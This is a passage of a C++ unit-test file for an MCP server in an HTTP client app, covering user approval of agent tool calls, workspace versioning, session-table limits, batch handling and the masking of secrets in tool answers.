  auto id = g.state.pending[0].approval.id;
  g.now += std::chrono::seconds(600);
  (void)g.run(g.ask("s1", json{{"other", 1}}));
  for (const auto& p : g.state.pending) EXPECT_NE(p.approval.id, id);
}

TEST(McpApproval, DenyWithTrustTrustsNobodyAndTrustNeedsAServerSession) {
  Gate g(mcp::Access::ask);
  g.state.sessions.add("s1", "Client");
  auto waiting = g.ask("s1", json::object());
  boost::asio::post(g.io, [&] { mcp::answer_approval(g.state, g.state.pending.at(0).approval.id, false, true); });
  EXPECT_EQ(g.run(std::move(waiting)).text, mcp::kDeclinedText);
  EXPECT_TRUE(g.state.trusted.empty());
  EXPECT_TRUE(g.state.grants.empty());
  (void)g.run(g.ask("", json::object()));
  mcp::answer_approval(g.state, g.state.pending.at(0).approval.id, true, true);
  EXPECT_TRUE(g.state.trusted.empty());  // "Agent" without a session is never trusted
}

TEST(McpApproval, WithdrawnWhenPendingIsCleared) {
  Gate g(mcp::Access::ask);
  g.state.approval_wait = std::chrono::seconds(30);
  auto waiting = g.ask("s1", json::object());
  boost::asio::post(g.io, [&] {
    std::lock_guard lock(g.state.mutex);
    mcp::withdraw_pending(g.state);
  });
  EXPECT_EQ(g.run(std::move(waiting)).text, mcp::kWithdrawnText);
}

// --- The status the page is sent ---

// A flood's activity notices are put together and sent after the state's lock: a status copied
// before a newer one went out is never sent after it, and a page that is gone is dropped either
// way.
TEST(McpStatus, SentAfterTheLockInTheOrderItWasCopied) {
  mcp::Mcp state;
  std::vector<std::size_t> seen;  // the activity entries of each status the page got
  const auto page = [&](const json& status) {
    seen.push_back(status["activity"].size());
    return true;
  };
  const auto gone = [](const json&) { return false; };
  const auto entry = [] {
    mcp::ActivityEntry e;
    e.tool = "get_request";
    e.outcome = "ok";
    return e;
  };
  mcp::StatusCopy older;
  {
    std::lock_guard lock(state.mutex);
    state.subscribers.emplace_back(1, page);
    state.subscribers.emplace_back(2, gone);
    mcp::append_activity(state, entry());
    older = mcp::copy_status(state);
    mcp::append_activity(state, entry());
    mcp::notify_subscribers(state);  // the newer status, and the gone page dropped
    EXPECT_EQ(state.subscribers.size(), 1u);
  }
  mcp::send_status(state, std::move(older));
  EXPECT_EQ(seen, (std::vector<std::size_t>{2}));

  mcp::StatusCopy newer;
  {
    std::lock_guard lock(state.mutex);
    state.subscribers.emplace_back(3, gone);
    mcp::append_activity(state, entry());
    newer = mcp::copy_status(state);
  }
  mcp::send_status(state, std::move(newer));
  EXPECT_EQ(seen, (std::vector<std::size_t>{2, 3}));
  std::lock_guard lock(state.mutex);
  ASSERT_EQ(state.subscribers.size(), 1u);
  EXPECT_EQ(state.subscribers[0].id(), 1u);
}

// --- list_requests' writer and the shared workspace versions ---

// The endpoint writes its answers itself, a string a run at a time: the text must be the
// library's own, byte for byte, for every kind of character.
TEST(McpTexts, AnswersAreWrittenAsTheLibraryWritesThem) {
  const std::string texts[] = {"", "plain", "quote \" and backslash \\", "tab\tnew\nline\rcr\bbell\f",
                               std::string("nul \0 and \x01 \x1f \x7f", sizeof("nul \0 and \x01 \x1f \x7f") - 1), "é ü 日本 🙂",
                               "ill-formed \xff\xfe end", "cut \xe6\x97"};
  for (const auto& t : texts) {
    SCOPED_TRACE(t);
    std::string out;
    tools::append_json_string(out, t);
    EXPECT_EQ(out, json(t).dump(-1, ' ', false, json::error_handler_t::replace));
  }
  json v = json::parse(R"({"jsonrpc":"2.0","id":[1,-2.5,1e300,true,null,{"k\"ey":"v"}],"result":{"content":[
      {"type":"text","text":"{\n  \"a\": \"\u0001\"\n}"}],"isError":false,"n":12345678901234,"u":18446744073709551615}})");
  EXPECT_EQ(mcp::server::compact(v), v.dump(-1, ' ', false, json::error_handler_t::replace));
  // A text written ahead of time goes in as it is, where the string would have gone.
  const std::string listing = "{\n  \"requests\": [\"é\"]\n}";
  std::string literal;
  tools::append_json_string(literal, listing);
  json spliced = {{"content", json::array({{{"type", "text"}, {"text", mcp::server::spliced_text()}}})}, {"isError", false}};
  json plain = {{"content", json::array({{{"type", "text"}, {"text", listing}}})}, {"isError", false}};
  std::string written;
  mcp::server::append_compact(written, spliced, &literal);
  EXPECT_EQ(written, plain.dump());
  // Or its place noted, for the transport to send the shared literal there.
  auto shared = std::make_shared<const std::string>(literal);
  auto noted = mcp::server::compact_spliced(spliced, shared);
  EXPECT_EQ(noted.spliced, shared);
  EXPECT_EQ(noted.text.size() + literal.size(), plain.dump().size());
  EXPECT_EQ(mcp::server::whole_text(noted), plain.dump());
}

TEST(McpTexts, RequestsTextWritesWhatPrettyJsonWrites) {
  // Each case a set of rows whose strings need the escapes the serializer makes.
  struct Case { const char* name; std::string collection; std::vector<tools::RequestRow> rows; } cases[] = {
      {"no rows", "Empty", {}},
      {"plain", "Big", {{"r1", "Request 1", "GET", "http://127.0.0.1:9/a?api_key=<hidden>", ""},
                        {"r2", "Two", "POST", "http://h/b", "Folder 1/Sub"}}},
      {"quotes and backslashes", "A \"quoted\" one", {{"r\\1", "say \"hi\"", "GET", "C:\\path", "a/b"}}},
      {"control bytes", "tab\there", {{"r\n", std::string("nul\0x", 5), "\x01", "\x1f\r\b\f", "\x7f"}}},
      {"UTF-8", "Café ✓", {{"é", "日本", "GET", "http://h/π?x=✓", "Ordner/Ü"}}},
      {"ill-formed UTF-8", "bad \xff", {{"\xc3", "\xe2\x82", "GET", "\xed\xa0\x80", "\x80"}}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    json rows = json::array();
    for (const auto& r : c.rows) {
      rows.push_back(json{{"id", r.id}, {"name", r.name}, {"method", r.method}, {"url", r.url}, {"folder", r.folder}});
    }
    json doc = json::object();
    doc["collection"] = c.collection;
    doc["requests"] = rows;
    EXPECT_EQ(tools::requests_text(c.collection, c.rows), tools::pretty_json(doc));
  }
}

// An agent's edit through the server's versions of its own, which take it without waiting.
template <class T>
T done(boost::asio::awaitable<T> edit) {
  boost::asio::io_context io;
  std::optional<T> answer;
  boost::asio::co_spawn(io, [&]() -> boost::asio::awaitable<void> { answer.emplace(co_await std::move(edit)); }, boost::asio::detached);
  io.run();
  return std::move(*answer);
}

TEST(McpWorkspace, AnEditPublishesANewVersionAndLeavesTheOneBeingReadAlone) {
  TestHost host;
  mcp::Mcp& state = **host.registry.manage<mcp::Mcp>();
  EXPECT_FALSE(mcp::workspace_snapshot(state));
  json ws = json::parse(R"({"collections":[{"id":"c1","name":"One","requests":[],"folders":[],"variables":[]}],
                            "environments":[{"id":"e1","name":"Dev","variables":[]}],"history":[]})");
  mcp::set_workspace_snapshot(state, ws);
  auto before = *mcp::workspace_snapshot(state);
  ASSERT_EQ(before->collections().size(), 1u);

  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "collections", json{{"id", "c2"}, {"name", "Two"}, {"requests", json::array()}})));
  auto changed = done(mcp::edit_agent_item(state, host, "environments", json("e1"), [](json& e) -> molvek::Status {
    e["name"] = "Staging";
    return {};
  }));
  ASSERT_TRUE(changed);
  EXPECT_EQ(changed->changed["name"], "Staging");
  EXPECT_FALSE(done(mcp::edit_agent_item(state, host, "environments", json("gone"), [](json&) -> molvek::Status { return {}; })));

  auto after = *mcp::workspace_snapshot(state);
  EXPECT_EQ(before->value(), ws);  // a call still reading the old version sees it unchanged
  EXPECT_EQ(before->collections().size(), 1u);
  ASSERT_EQ(after->collections().size(), 2u);
  EXPECT_EQ(after->collections()[1].name, "Two");
  EXPECT_EQ(after->value()["environments"][0]["name"], "Staging");
}

// A send's history entry makes a version that shares the workspace and what was read of it: the
// collections are not read again, and later edits of other lists keep the entry.
TEST(McpWorkspace, AHistoryEntryIsRecordedWithoutCopyingTheWorkspace) {
  TestHost host;
  mcp::Mcp& state = **host.registry.manage<mcp::Mcp>();
  mcp::set_workspace_snapshot(state, json::parse(R"({"collections":[{"id":"c1","name":"One","requests":[],
      "folders":[],"variables":[]}],"history":[{"id":"h0","at":1}],"options":{"timeoutMs":5}})"));
  auto before = *mcp::workspace_snapshot(state);
  const auto* collections = &before->collections();
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "history", json{{"id", "h1"}, {"at", 2}})));
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "history", json{{"id", "h2"}, {"at", 3}})));
  auto after = *mcp::workspace_snapshot(state);
  EXPECT_EQ(&after->collections(), collections) << "the collections were read again";
  EXPECT_EQ(&after->handed_over(), &before->handed_over()) << "the workspace was copied";
  ASSERT_EQ(after->history().size(), 3u);
  EXPECT_EQ(after->history()[0].at, 3.0);
  EXPECT_EQ(after->history()[2].at, 1.0);
  EXPECT_EQ(after->value()["history"][0]["id"], "h2");
  EXPECT_EQ(after->value()["options"]["timeoutMs"], 5);
  EXPECT_EQ(before->value()["history"].size(), 1u);
  // An entry already there is replaced in its place; an edit of another list keeps the entries.
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "history", json{{"id", "h1"}, {"at", 9}})));
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "collections", json{{"id", "c2"}, {"name", "Two"}, {"requests", json::array()}})));
  auto last = *mcp::workspace_snapshot(state);
  ASSERT_EQ(last->value()["history"].size(), 3u);
  EXPECT_EQ(last->value()["history"][1], (json{{"id", "h1"}, {"at", 9}}));
  EXPECT_EQ(last->collections().size(), 2u);
}

// An environment's edit makes a version that holds the very collections of the one before: a
// large workspace's requests are neither copied nor freed by it (freeing them stalled the next
// call's allocation). Its readers see the new environment, the whole workspace in its order;
// the version before reads as it was, and is not handed on to a save while the edit shares it.
TEST(McpWorkspace, AnEnvironmentEditSharesTheCollectionsOfTheVersionBefore) {
  TestHost host;
  mcp::Mcp& state = **host.registry.manage<mcp::Mcp>();
  const json ws = json::parse(R"({"version":1,"collections":[{"id":"c1","name":"One","requests":[],"folders":[],
      "variables":[]}],"environments":[{"id":"e1","name":"Dev","variables":[]}],"history":[{"id":"h0","at":1}],
      "options":{"timeoutMs":5}})");
  mcp::set_workspace_snapshot(state, ws);
  auto before = *mcp::workspace_snapshot(state);
  const json* collections = before->list("collections");
  ASSERT_NE(collections, nullptr);
  const auto* records = &before->collections();
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "history", json{{"id", "h1"}, {"at", 2}})));
  auto rename = [](const char* name) {
    return [name](json& e) -> molvek::Status {
      e["name"] = name;
      return {};
    };
  };
  ASSERT_TRUE(done(mcp::edit_agent_item(state, host, "environments", json("e1"), rename("Staging"))));
  ASSERT_TRUE(done(mcp::edit_agent_item(state, host, "environments", json("e1"), rename("Prod"))));
  auto after = *mcp::workspace_snapshot(state);
  EXPECT_EQ(after->list("collections"), collections) << "the collections were copied";
  EXPECT_EQ(&after->collections(), records) << "the collections were read again";
  ASSERT_EQ(after->environments().size(), 1u);
  EXPECT_EQ(after->environments()[0].name, "Prod");
  EXPECT_EQ(after->outline()["options"]["timeoutMs"], 5);
  json expected = ws;
  expected["environments"][0]["name"] = "Prod";
  EXPECT_EQ(after->handed_over(), expected);
  expected["history"].insert(expected["history"].begin(), json{{"id", "h1"}, {"at", 2}});
  EXPECT_EQ(after->value(), expected) << "the added history entry and the members' order stay";
  EXPECT_EQ(before->value(), ws) << "the version being read changed";
  EXPECT_EQ(before->environments()[0].name, "Dev");

  // A collection's edit after it copies the collections, and keeps the environment's edit.
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "collections", json{{"id", "c2"}, {"name", "Two"}, {"requests", json::array()}})));
  auto last = *mcp::workspace_snapshot(state);
  EXPECT_NE(last->list("collections"), collections);
  EXPECT_EQ(last->collections().size(), 2u);
  EXPECT_EQ(last->value()["environments"][0]["name"], "Prod");
  EXPECT_EQ(before->collections().size(), 1u);
  EXPECT_FALSE(mcp::WorkspaceView::release(std::move(before))) << "moved out while a later version reads it";
  EXPECT_FALSE(mcp::WorkspaceView::release(std::move(after))) << "a version whose collections live elsewhere";
}

// A read tool's answer is written once per version and key; an edit's new version writes it anew.
// An answer drawn from the collections is written again only when they change: a history
// entry or an environment edit leaves it as it was.
TEST(McpWorkspace, AnswersAreWrittenOncePerCollections) {
  TestHost host;
  mcp::Mcp& state = **host.registry.manage<mcp::Mcp>();
  mcp::set_workspace_snapshot(
      state, json::parse(R"({"collections":[{"id":"c1","name":"One","requests":[]}],"history":[],)"
                         R"("environments":[{"id":"e1","name":"Dev","variables":[]}]})"));
  int written = 0;
  auto make = [&] { return "text " + std::to_string(++written); };
  EXPECT_EQ(*(*mcp::workspace_snapshot(state))->answer("a", make), "text 1");
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "history", json{{"id", "h1"}, {"method", "GET"}, {"url", "http://x/"}})));
  EXPECT_EQ(*(*mcp::workspace_snapshot(state))->answer("a", make), "text 1") << "after a history entry";
  auto edited = done(mcp::edit_agent_item(state, host, "environments", "e1", [](json& env) {
    env["variables"] = json::array({{{"key", "k"}, {"value", "v"}, {"enabled", true}}});
    return molvek::Status{};
  }));
  ASSERT_TRUE(edited);
  EXPECT_EQ((*mcp::workspace_snapshot(state))->environments()[0].variables.size(), 1u);
  EXPECT_EQ(*(*mcp::workspace_snapshot(state))->answer("a", make), "text 1") << "after an environment edit";
  EXPECT_EQ((*mcp::workspace_snapshot(state))->collections().size(), 1u);
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "collections", json{{"id", "c1"}, {"name", "Renamed"}, {"requests", json::array()}})));
  EXPECT_EQ(*(*mcp::workspace_snapshot(state))->answer("a", make), "text 2") << "after a collection edit";
  EXPECT_EQ((*mcp::workspace_snapshot(state))->collections()[0].name, "Renamed");
}

TEST(McpWorkspace, AnswersAreWrittenOncePerVersion) {
  TestHost host;
  mcp::Mcp& state = **host.registry.manage<mcp::Mcp>();
  mcp::set_workspace_snapshot(state, json::parse(R"({"collections":[],"history":[]})"));
  int written = 0;
  auto make = [&] { return "text " + std::to_string(++written); };
  auto first = *mcp::workspace_snapshot(state);
  EXPECT_EQ(*first->answer("a", make), "text 1");
  EXPECT_EQ(*first->answer("a", make), "text 1");
  EXPECT_EQ(*first->answer("b", make), "text 2");
  ASSERT_TRUE(done(mcp::apply_agent_edit(state, host, "collections", json{{"id", "c2"}, {"name", "Two"}, {"requests", json::array()}})));
  EXPECT_EQ(*(*mcp::workspace_snapshot(state))->answer("a", make), "text 3");
  for (std::size_t i = 0; i < 2 * mcp::WorkspaceView::kAnswersKept; ++i) (void)first->answer(std::to_string(i), make);
  EXPECT_EQ(written, 3 + 2 * static_cast<int>(mcp::WorkspaceView::kAnswersKept));
}

// What the tools read of a workspace written by hand or by an older copy: a member of the wrong
// type reads as absent, never as a crash or a made-up value, and a bad row empties the list.
TEST(McpWorkspace, RecordsReadFromBadWorkspaceJson) {
  struct Case {
    const char* name;
    const char* environment;
    std::optional<std::string> id, envName, color;
    bool isProtected;
    std::size_t variables;
  } cases[] = {
      {"whole", R"({"id":"e1","name":"Dev","color":"#f00","protected":true,"variables":[{"key":"a","value":"1"}]})",
       "e1", "Dev", "#f00", true, 1},
      {"not an object", R"([1,2])", std::nullopt, std::nullopt, std::nullopt, false, 0},
      {"wrong types", R"({"id":7,"name":["Dev"],"color":1,"protected":"yes","variables":{}})", std::nullopt,
       std::nullopt, std::nullopt, false, 0},
      {"a row that does not read", R"({"id":"e2","variables":[{"key":"a","value":"v"},{"key":1}]})", "e2",
       std::nullopt, std::nullopt, false, 0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto e = mcp::Environment::from_value(json::parse(c.environment));
    EXPECT_EQ(e.id, c.id);
    EXPECT_EQ(e.name, c.envName);
    EXPECT_EQ(e.color, c.color);
    EXPECT_EQ(e.isProtected, c.isProtected);
    EXPECT_EQ(e.variables.size(), c.variables);
  }

  auto h = mcp::HistoryEntry::from_value(json::parse(
      R"({"at":"yesterday","status":200,"timeMs":12.5,"request":{"name":"Orders","method":"GET","url":"http://a.test/x",
          "params":[{"key":"q","value":"1","enabled":true}],"headers":[],"body":{"type":"none"},"auth":{"type":"none"}}})"));
  EXPECT_EQ(h.at, std::nullopt);
  EXPECT_EQ(h.status, 200.0);
  EXPECT_EQ(h.timeMs, 12.5);
  EXPECT_EQ(h.name, "Orders");
  EXPECT_EQ(h.method, "GET");
  EXPECT_EQ(h.url, "http://a.test/x?q=1");
  auto broken = mcp::HistoryEntry::from_value(json::parse(R"({"request":{"name":3,"method":"GET","url":5}})"));
  EXPECT_EQ(broken.name, std::nullopt);
  EXPECT_EQ(broken.method, "GET");
  EXPECT_EQ(broken.url, "");

  // A version is read once: the records stay where they are for the version's life, and a
  // workspace whose lists are not lists has none.
  mcp::WorkspaceView view(json::parse(R"({"environments":[{"id":"e1"},"x"],"activeEnvironmentId":"e1",
                                          "history":[{}, {}]})"));
  const auto* first = &view.environments();
  EXPECT_EQ(&view.environments(), first);
  ASSERT_EQ(first->size(), 2u);
  EXPECT_EQ(view.active_environment_id(), "e1");
  EXPECT_EQ(view.history().size(), 2u);
  mcp::WorkspaceView odd(json::parse(R"({"environments":{},"activeEnvironmentId":5,"history":"none"})"));
  EXPECT_TRUE(odd.environments().empty());
  EXPECT_EQ(odd.active_environment_id(), std::nullopt);
  EXPECT_TRUE(odd.history().empty());
  json many = json::object();
  many["history"] = json::array();
  for (int i = 0; i < 150; ++i) many["history"].push_back(json{{"at", i}});
  EXPECT_EQ(mcp::WorkspaceView(many).history().size(), mcp::kHistoryRead);
}

// --- Sessions: only the ones this server holds are served ---

/// One POST or DELETE handled as the transport hands it over, with the token.
struct SessionPosts {
  TestHost host;
  mcp::Mcp& state = **host.registry.manage<mcp::Mcp>();
  SessionPosts() { state.settings.token = "t"; }
  mcp::server::HttpAnswer post(const std::optional<std::string>& session, const json& message,
                               std::optional<std::string> protocol = std::nullopt) {
    boost::asio::io_context io;
    mcp::server::PostHeaders headers{std::nullopt, "Bearer t", session, std::move(protocol)};
    auto body = message.dump();
    auto f = boost::asio::co_spawn(io, mcp::server::handle_mcp_post(host, state, headers, body), boost::asio::use_future);
    io.run();
    return f.get();
  }
  unsigned end(const std::optional<std::string>& session) {
    return mcp::server::handle_mcp_delete(state, {std::nullopt, "Bearer t", session, std::nullopt}).status;
  }
  std::string open(const char* protocol = "2025-03-26") {
    return *post(std::nullopt, {{"jsonrpc", "2.0"}, {"id", 1}, {"method", "initialize"},
                                {"params", {{"protocolVersion", protocol}}}}).session;
  }
};

// Short clients leave their sessions behind (no DELETE): the one forgotten past the bound is the
// least recently used, and an agent that calls between waves of newer sessions keeps its own.
TEST(McpSessionTable, AnIdTheServerDoesNotHoldIsAnswered404) {
  const json ping = {{"jsonrpc", "2.0"}, {"id", "p"}, {"method", "ping"}};
  SessionPosts t;
  const std::string agent = t.open();
  const std::string left = t.open();
  EXPECT_EQ(t.post(left, ping).status, 200u);
  for (std::size_t i = 2; i < mcp::kSessionLimit; ++i) (void)t.open();
  EXPECT_EQ(t.post(agent, ping).status, 200u);
  EXPECT_TRUE(t.state.sessions.holds(left)) << "the table holds as many as its bound";
  const std::string ended = t.open();  // one past the bound: the least recently used goes
  EXPECT_FALSE(t.state.sessions.holds(left));
  EXPECT_EQ(t.end(ended), 200u);
  std::string newest;
  for (int wave = 0; wave < 3; ++wave) {
    for (std::size_t i = 0; i < mcp::kSessionLimit / 2; ++i) newest = t.open();
    EXPECT_EQ(t.post(agent, ping).status, 200u) << "forgotten in wave " << wave << " while in use";
  }
  struct Case {
    const char* name;
    std::optional<std::string> session;
    unsigned post, end;
  } cases[] = {
      {"never issued", std::string(32, 'a'), 404, 404},
      {"the least recently used, forgotten", left, 404, 404},
      {"ended", ended, 404, 404},
      {"no id", std::nullopt, 200, 404},
      {"held", newest, 200, 200},
      {"used between waves of newer sessions", agent, 200, 200},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto answer = t.post(c.session, ping);
    EXPECT_EQ(answer.status, c.post);
    if (c.post == 404) {
      EXPECT_EQ(json::parse(answer.body)["id"], "p");
    }
    EXPECT_EQ(t.end(c.session), c.end);
  }
  EXPECT_EQ(t.post(newest, ping).status, 404u) << "the DELETE ended it";
}

// The table keeps within its count and its bytes alike, forgetting the least recently used
// first (never the one just added), and keeps a client's name short, cut between characters.
TEST(McpSessionTable, BoundedByCountAndBytesTheLeastRecentlyUsedFirst) {
  const std::string name(40, 'n');
  const std::size_t one = [&] {
    mcp::SessionTable probe;
    (void)probe.add("s0", name);
    return probe.bytes();
  }();
  struct Case {
    const char* name;
    mcp::SessionTable::Limits limits;
  } cases[] = {{"by count", {3, 1 << 20}}, {"by bytes", {1000, 3 * one + one / 2}}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    mcp::SessionTable table(c.limits);
    for (const char* id : {"s1", "s2", "s3"}) EXPECT_TRUE(table.add(id, name).empty());
    EXPECT_TRUE(table.use("s1"));
    EXPECT_EQ(table.add("s4", name), std::vector<std::string>{"s2"}) << "not the least recently used";
    EXPECT_TRUE(table.holds("s1"));
    EXPECT_TRUE(table.holds("s3"));
    EXPECT_EQ(table.add("s5", name), std::vector<std::string>{"s3"});
    EXPECT_EQ(table.size(), 3u);
    EXPECT_LE(table.bytes(), 3 * one);
  }
  // As held by the server: clients with names of a usual length fill the count, long names
  // the bytes first.
  mcp::SessionTable held;
  const auto id = [](const char* kind, std::size_t i) { return kind + std::string(32 - std::strlen(kind) - 4, '0') + std::to_string(1000 + i); };
  for (std::size_t i = 0; i < mcp::kSessionLimit; ++i) (void)held.add(id("usual", i), "claude-code");
  EXPECT_EQ(held.size(), mcp::kSessionLimit);
  for (std::size_t i = 0; i < mcp::kSessionLimit; ++i) (void)held.add(id("long", i), std::string(mcp::kClientNameLimit, 'l'));
  EXPECT_LT(held.size(), mcp::kSessionLimit);
  EXPECT_LE(held.bytes(), mcp::kSessionBytes);
  mcp::SessionTable table({1000, 1 << 20});
  (void)table.add("big", std::string(mcp::kClientNameLimit - 1, 'a') + "\xC3\xA4" + std::string(1 << 20, 'b'));
  EXPECT_EQ(table.client("big"), std::string(mcp::kClientNameLimit - 1, 'a')) << "the name is cut where no character is";
  EXPECT_TRUE(table.holds("big")) << "the session just added stays";
}

TEST(McpSessionTable, NoBatchesInProtocolsWithoutThem) {
  const json batch = json::array({{{"jsonrpc", "2.0"}, {"id", 1}, {"method", "ping"}}});
  SessionPosts t;
  const std::string older = t.open("2025-03-26"), newer = t.open("2025-06-18"), newest = t.open("2025-11-25");
  EXPECT_EQ(t.post(older, batch).status, 200u);
  EXPECT_EQ(t.post(std::nullopt, batch).status, 200u);
  for (const auto& s : {newer, newest}) {
    auto refused = t.post(s, batch);
    EXPECT_EQ(refused.status, 400u);
    EXPECT_EQ(json::parse(refused.body)[0]["error"]["code"], -32600);
  }
  EXPECT_EQ(t.post(std::nullopt, batch, "2025-06-18").status, 400u) << "by the protocol header";
  // An initialize in a batch opens a session only of a protocol that keeps batches.
  auto init = [](const char* version) {
    return json::array({{{"jsonrpc", "2.0"}, {"id", 1}, {"method", "initialize"}, {"params", {{"protocolVersion", version}}}}});
  };
  auto kept = t.post(std::nullopt, init("2024-11-05"));
  EXPECT_TRUE(kept.session.has_value());
  for (const char* version : {"2025-06-18", "2025-11-25", "1999-01-01"}) {
    SCOPED_TRACE(version);
    auto refused = t.post(std::nullopt, init(version));
    EXPECT_FALSE(refused.session.has_value());
    EXPECT_EQ(json::parse(refused.body)[0]["error"]["code"], -32600);
  }
}

// --- The user's answer while an agent's call waits, over HTTP and the page's commands ---


TEST(McpAnswerWhileWaiting, ReachesTheWaitingCallAtOnce) {
  struct Case {
    const char* name;
    std::optional<bool> allow;  // none: the user does not answer
    std::chrono::milliseconds wait;
    bool isError;
    std::string text;  // the start of the answer's text
    std::size_t collections;
    std::string outcome;  // the activity row's
  } cases[] = {
      // A wait far longer than the test: only the answer can end these calls.
      {"allow", true, std::chrono::minutes(10), false, "{\n  \"created\": ", 1, "ok"},
      {"deny", false, std::chrono::minutes(10), true, std::string(mcp::kDeclinedText), 0, "denied"},
      {"no answer", std::nullopt, std::chrono::milliseconds(300), true, std::string(mcp::kStillWaitingText), 0, "waiting"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Endpoint e(c.wait);
    auto call = e.call_tool("create_collection", {{"name", "Agent's"}});
    const json asked = e.feed->wait_for([](const json& s) { return !s["pending"].empty(); });
    if (asked.is_null()) {
      e.stop();
      ADD_FAILURE() << "the call did not ask the user";
      continue;
    }
    EXPECT_EQ(asked["pending"][0]["title"], "Create collection “Agent's”");
    EXPECT_EQ(asked["pending"][0]["client"], "test-agent");
    if (c.allow) {
      ASSERT_EQ(call.wait_for(std::chrono::milliseconds(0)), std::future_status::timeout) << "the call did not wait";
      EXPECT_EQ(e.command("mcp_answer", {{"id", asked["pending"][0]["id"]}, {"allow", *c.allow}}), "ok null");
    }
    if (call.wait_for(std::chrono::seconds(20)) != std::future_status::ready) {
      e.stop();  // ends the call's connection, so the next row can run
      ADD_FAILURE() << "the answer did not wake the waiting call";
      continue;
    }
    const Posted r = call.get();
    ASSERT_EQ(r.status, 200u);
    const json& result = r.body["result"];
    EXPECT_EQ(result["isError"], c.isError);
    EXPECT_EQ(result["content"][0]["text"].get<std::string>().substr(0, c.text.size()), c.text);
    EXPECT_EQ(e.collections(), c.collections);
    std::lock_guard lock(e.state.mutex);
    EXPECT_TRUE(e.state.grants.empty()) << "the answer was left for a later call";
    ASSERT_EQ(e.state.activity.size(), 1u);
    EXPECT_EQ(e.state.activity.back().outcome, c.outcome);
  }
}

// get_request shows an agent no body password or form client_secret while secrets stay hidden.
TEST(McpGetRequest, BodyFieldsAreHiddenByName) {
  Endpoint e(std::chrono::minutes(1));
  mcp::set_workspace_snapshot(e.state, json::parse(R"({"collections":[{"id":"c1","name":"Auth","folders":[],"variables":[],
    "requests":[
      {"id":"r1","name":"Login","method":"POST","url":"http://127.0.0.1:9/login","params":[],"headers":[],"auth":{"type":"none"},
       "body":{"type":"json","content":"{\"user\":\"bob\",\"password\":\"hunter22-login\"}"}},
      {"id":"r2","name":"Token","method":"POST","url":"http://127.0.0.1:9/token","params":[],"headers":[],"auth":{"type":"none"},
       "body":{"type":"formUrlEncoded","fields":[{"key":"client_id","value":"app","enabled":true},
                                                 {"key":"client_secret","value":"cs-secret-77","enabled":true}]}}]}],
    "environments":[],"history":[]})"));
  for (const char* name : {"Login", "Token"}) {
    SCOPED_TRACE(name);
    auto call = e.call_tool("get_request", {{"request", name}});
    ASSERT_EQ(call.wait_for(std::chrono::seconds(20)), std::future_status::ready);
    const Posted r = call.get();
    ASSERT_EQ(r.status, 200u);
    const std::string text = r.body["result"]["content"][0]["text"];
    EXPECT_EQ(text.find("hunter22-login"), std::string::npos) << text;
    EXPECT_EQ(text.find("cs-secret-77"), std::string::npos) << text;
    EXPECT_NE(text.find("<hidden>"), std::string::npos) << text;
  }
}

// list_requests is written once per workspace version and sent from there: each call still gets
// its own id, and a new version or a change of the masking setting gives a new listing.
TEST(McpListRequests, TheSharedListingFollowsTheWorkspaceTheMaskingAndTheId) {
  Endpoint e(std::chrono::minutes(1));
  auto workspace = [](const std::string& path) {
    return json::parse(R"({"collections":[{"id":"c1","name":"Shop","folders":[],"variables":[],"requests":[
      {"id":"r1","name":"List","method":"GET","url":"http://127.0.0.1:9)" + path + R"(?api_key=sk-live-4711",
       "params":[],"headers":[],"auth":{"type":"none"},"body":{"type":"none"}}]}],"environments":[],"history":[]})");
  };
  auto reveal = [&](bool on) {
    json settings = e.feed->wait_for([](const json& s) { return s["running"] == true; })["settings"];
    settings["revealSecrets"] = on;
    EXPECT_EQ(e.command("mcp_configure", {{"settings", settings}}), "ok null");
    EXPECT_FALSE(e.feed->wait_for([&](const json& s) { return s["settings"]["revealSecrets"] == on && s["running"] == true; })
                     .is_null());
  };
  auto list = [&](const json& id) {
    return post_mcp(e.port, e.token, e.session, {{"jsonrpc", "2.0"}, {"id", id}, {"method", "tools/call"},
                                                 {"params", {{"name", "list_requests"}, {"arguments", json::object()}}}});
  };
  struct Step {
    const char* name;
    std::function<void()> change;
    std::string has;  // in the listing
    std::string hasNot;
  } steps[] = {
      {"first listing", [] {}, "/a?api_key=<hidden>", "sk-live-4711"},
      {"the workspace changed", [&] { mcp::set_workspace_snapshot(e.state, workspace("/b")); }, "/b?api_key=<hidden>", "/a?"},
      {"secrets revealed", [&] { reveal(true); }, "/b?api_key=sk-live-4711", "<hidden>"},
      {"secrets hidden again", [&] { reveal(false); }, "/b?api_key=<hidden>", "sk-live-4711"},
  };
  mcp::set_workspace_snapshot(e.state, workspace("/a"));
  for (const auto& step : steps) {
    SCOPED_TRACE(step.name);
    step.change();
    std::string shown;
    for (const json& id : {json(7), json("call-8"), json(7)}) {
      SCOPED_TRACE(id.dump());
      const Posted r = list(id);
      ASSERT_EQ(r.status, 200u);
      EXPECT_EQ(r.raw, r.body.dump());  // compact, as the library writes it
      EXPECT_EQ(r.body["id"], id);
      const std::string text = r.body["result"]["content"][0]["text"];
      EXPECT_NE(text.find(step.has), std::string::npos) << text;
      EXPECT_EQ(text.find(step.hasNot), std::string::npos) << text;
      if (!shown.empty()) {
        EXPECT_EQ(text, shown);
      }
      shown = text;
    }
    // In a batch each answer carries its own id and the whole listing (outside the session,
    // whose protocol has no batches).
    const Posted batch = post_mcp(e.port, e.token, "",
                                  json::array({{{"jsonrpc", "2.0"}, {"id", 1}, {"method", "tools/call"},
                                                {"params", {{"name", "list_requests"}, {"arguments", json::object()}}}},
                                               {{"jsonrpc", "2.0"}, {"id", 2}, {"method", "tools/call"},
                                                {"params", {{"name", "list_requests"}, {"arguments", json::object()}}}}}));
    ASSERT_EQ(batch.status, 200u);
    ASSERT_EQ(batch.body.size(), 2u);
    EXPECT_EQ(batch.raw, batch.body.dump());
    for (int i = 0; i < 2; ++i) {
